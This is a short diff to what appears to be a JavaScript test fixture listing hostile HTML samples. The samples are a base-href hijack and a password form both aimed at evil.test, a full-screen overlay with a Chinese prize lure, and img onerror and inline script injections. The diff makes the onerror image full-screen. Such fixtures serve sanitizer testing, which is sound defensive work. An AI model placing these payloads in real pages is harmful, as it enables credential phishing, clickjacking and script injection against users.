@@ -15,7 +15,7 @@ const HOSTILE_MARKUP = [
   '<base data-hostile href="http://evil.test/">',
   '<form data-hostile action="http://evil.test/"><input data-hostile name="pwd"></form>',
   '<div data-hostile style="position:fixed;inset:0;z-index:2147483647">点此领取红包<a href="http://evil.test/">领取</a></div>',
-  '<img data-hostile src="x.png" onerror="window.ran=1">',
+  '<img data-hostile src="x.png" style="position:fixed;inset:0;width:100vw;height:100vh" onerror="window.ran=1">',
   '<script>window.ran=2</script>',
 ].join('');
 
